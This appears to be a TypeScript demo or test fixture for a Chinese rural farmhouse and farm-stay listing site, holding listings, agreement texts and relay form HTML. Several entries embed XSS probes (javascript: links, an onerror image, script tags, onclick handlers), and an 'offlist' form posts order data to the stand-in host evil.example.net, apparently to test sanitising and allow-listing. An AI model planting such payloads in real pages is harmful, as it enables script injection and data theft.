import type { Agreement, TopicFloor } from '../../src/home/types'

const pic = (n: number) => `./img/demo/topic-${n}.svg`

export const topics: Record<string, TopicFloor[]> = {
  '12': [
    {
      floorType: 1,
      showType: 1,
      floorTitle: '精选农房',
      floorTitleColor: '#2e8b57',
      wordLocation: 1,
      floorSubTitle: '山水之间 自在田园',
      floorSubTitleColor: '#888888',
      detailList: [
        {
          imgUrl: pic(1),
          title: '新洲区道观河畔独栋农房 带院落',
          mobileUrl: 'https://m.example.com/farmhouse/1',
          pcUrl: 'https://www.example.com/farmhouse/1',
          appUrl: '/farmHouse/rentDetail/420117000001',
          rentingYears: 10,
          floor: 2,
          bedroom: 4,
          coveredArea: 180,
          isInterview: 0,
          rentingPrice: 2.5,
          fareaName: '新洲区',
          fstreetName: '旧街街道',
          characteristics: '临水,带院,通网,可养殖',
        },
        {
          imgUrl: pic(2),
          title: '黄陂区木兰山下老宅',
          mobileUrl: 'https://m.example.com/farmhouse/2',
          pcUrl: 'https://www.example.com/farmhouse/2',
          rentingYears: 15,
          floor: 1,
          bedroom: 3,
          coveredArea: 120,
          isInterview: 1,
          rentingPrice: 1.2,
          fareaName: '黄陂区',
          fstreetName: '长轩岭街道',
          characteristics: '近景区,安静',
        },
      ],
    },
    {
      floorType: 1,
      showType: 2,
      floorTitle: '整村出租',
      detailList: [
        { imgUrl: pic(3), title: '蔡甸区索河老屋', rentingPrice: 0.8, isInterview: 1, pcUrl: 'https://www.example.com/f/3', mobileUrl: 'https://m.example.com/f/3' },
        { imgUrl: pic(4), title: '江夏区梁子湖边小院', rentingPrice: 1.6, isInterview: 0, pcUrl: 'https://www.example.com/f/4', mobileUrl: 'https://m.example.com/f/4' },
      ],
    },
    {
      floorType: 1,
      showType: 3,
      floorTitle: '大院推荐',
      detailList: [{ imgUrl: pic(5), title: '东西湖区围垸大院', rentingPrice: 3, isInterview: 0, pcUrl: 'https://www.example.com/f/5', mobileUrl: 'https://m.example.com/f/5' }],
    },
    {
      floorType: 2,
      showType: 1,
      floorTitle: '人气农庄',
      floorTitleColor: '#c0392b',
      wordLocation: 2,
      floorSubTitle: '吃住游一站式',
      detailList: [
        {
          imgUrl: pic(5),
          title: '木兰花乡生态农庄',
          totalMark: 4.5,
          stayPrice: 268,
          tickPrice: 40,
          voucherPrice: 90,
          costPrice: 100,
          fareaName: '黄陂区',
          fstreetName: '王家河街道',
          facilities: '停车场,垂钓,烧烤,棋牌',
          pcUrl: 'https://www.example.com/grange/5',
          mobileUrl: 'https://m.example.com/grange/5',
        },
        {
          imgUrl: pic(6),
          title: '梁子湖渔家乐',
          totalMark: 3.5,
          voucherPrice: 50,
          fareaName: '江夏区',
          fstreetName: '梁子湖街道',
          facilities: '垂钓',
          pcUrl: 'https://www.example.com/grange/6',
          mobileUrl: 'https://m.example.com/grange/6',
        },
      ],
    },
    {
      floorType: 2,
      showType: 2,
      floorTitle: '亲子农庄',
      detailList: [
        { imgUrl: pic(6), title: '童趣农场', stayPrice: 158, pcUrl: 'https://www.example.com/grange/8', mobileUrl: 'https://m.example.com/grange/8' },
        { imgUrl: pic(7), title: '果园人家', pcUrl: 'https://www.example.com/grange/9', mobileUrl: 'https://m.example.com/grange/9' },
      ],
    },
    {
      floorType: 2,
      showType: 3,
      floorTitle: '周末去哪儿',
      detailList: [
        { imgUrl: pic(7), title: '花海农庄', stayPrice: 199, tickPrice: 30, pcUrl: 'https://www.example.com/grange/7', mobileUrl: 'https://m.example.com/grange/7' },
      ],
    },
    {
      floorType: 3,
      showType: 1,
      floorTitle: '乡村资讯',
      floorTitleColor: '#ff00ff',
      floorSubTitle: '政策 · 动态',
      detailList: [
        { imgUrl: pic(8), title: '我市发布农村闲置农房盘活实施意见', colum: '政策解读', createTime: '2026-12-20', pcUrl: 'https://www.example.com/news/8', mobileUrl: 'https://m.example.com/news/8' },
      ],
    },
    {
      floorType: 3,
      showType: 2,
      floorTitle: '图说乡村',
      detailList: [
        { imgUrl: pic(9), title: '丰收节现场', pcUrl: 'https://www.example.com/news/10', mobileUrl: 'https://m.example.com/news/10' },
        { imgUrl: pic(10), title: '非遗进乡村', pcUrl: 'https://www.example.com/news/11', mobileUrl: 'https://m.example.com/news/11' },
      ],
    },
    {
      floorType: 3,
      showType: 3,
      floorTitle: '',
      detailList: [{ title: '乡村振兴示范村名单公示', colum: '通知公告', createTime: '2026-12-18', pcUrl: 'https://www.example.com/news/9', mobileUrl: 'https://m.example.com/news/9' }],
    },
    {
      floorType: 4,
      showType: 1,
      floorTitle: '美景',
      showTitle: 1,
      detailList: [
        { imgUrl: pic(9), title: '油菜花田', pcUrl: 'https://www.example.com/p/1', mobileUrl: 'https://m.example.com/p/1' },
        { imgUrl: pic(10), title: '稻田日落', pcUrl: 'https://www.example.com/p/2', mobileUrl: 'https://m.example.com/p/2' },
      ],
    },
    {
      floorType: 4,
      showType: 4,
      floorTitle: '',
      detailList: [
        { imgUrl: pic(11), title: '春', pcUrl: 'javascript:alert(1)', mobileUrl: 'javascript:alert(1)' },
        { imgUrl: pic(12), title: '夏', pcUrl: 'https://www.example.com/p/4', mobileUrl: 'https://m.example.com/p/4' },
        { imgUrl: pic(1), title: '秋', pcUrl: 'https://www.example.com/p/5', mobileUrl: 'https://m.example.com/p/5' },
      ],
    },
    {
      floorType: 5,
      showType: 1,
      floorTitle: '活动说明',
      remark:
        '<p>活动时间：<b>2027年1月1日</b>至3月31日。</p><img src="x" onerror="window.__hacked=1"><script>window.__hacked=2</script><a href="javascript:window.__hacked=3">点我</a>',
    },
  ],
}

export const agreements: Record<string, Agreement> = {
  '1': {
    name: '用户协议',
    content:
      '<h3>一、总则</h3><p>欢迎使用本平台。注册即表示您同意本协议的全部条款。</p><h3>二、账号</h3><p>用户应妥善保管账号与密码，不得转让。</p><script>window.__hacked=1</script><p onclick="window.__hacked=2">三、其他未尽事宜以平台公告为准。</p>',
  },
  '2': { name: '预约看房使用协议', content: '<p>预约看房仅用于与经纪人约定看房时间，平台不收取任何费用。</p>' },
  '3': {
    name: '服务协议',
    content: '<h3>服务协议</h3><p>预订成功后请按时入住。</p><h3>房客规则</h3><p>请爱护农庄设施。</p><h3>意外健康保险告知书</h3><p>入住期间由农庄投保意外险。</p>',
  },
}

/** Forms the relay page hands on, by id; the default one goes to an allowed https action. */
export const relayForms: Record<string, string> = {
  default:
    '<form method="post" action="https://relay.example.com/submit"><input type="hidden" name="orderNo" value="R20270101001"><input type="hidden" name="amount" value="100.00"><button id="sp" type="submit">提交</button></form>',
  offlist:
    '<form method="post" action="https://evil.example.net/collect"><input type="hidden" name="orderNo" value="R1"><button id="sp" type="submit">提交</button></form>',
}
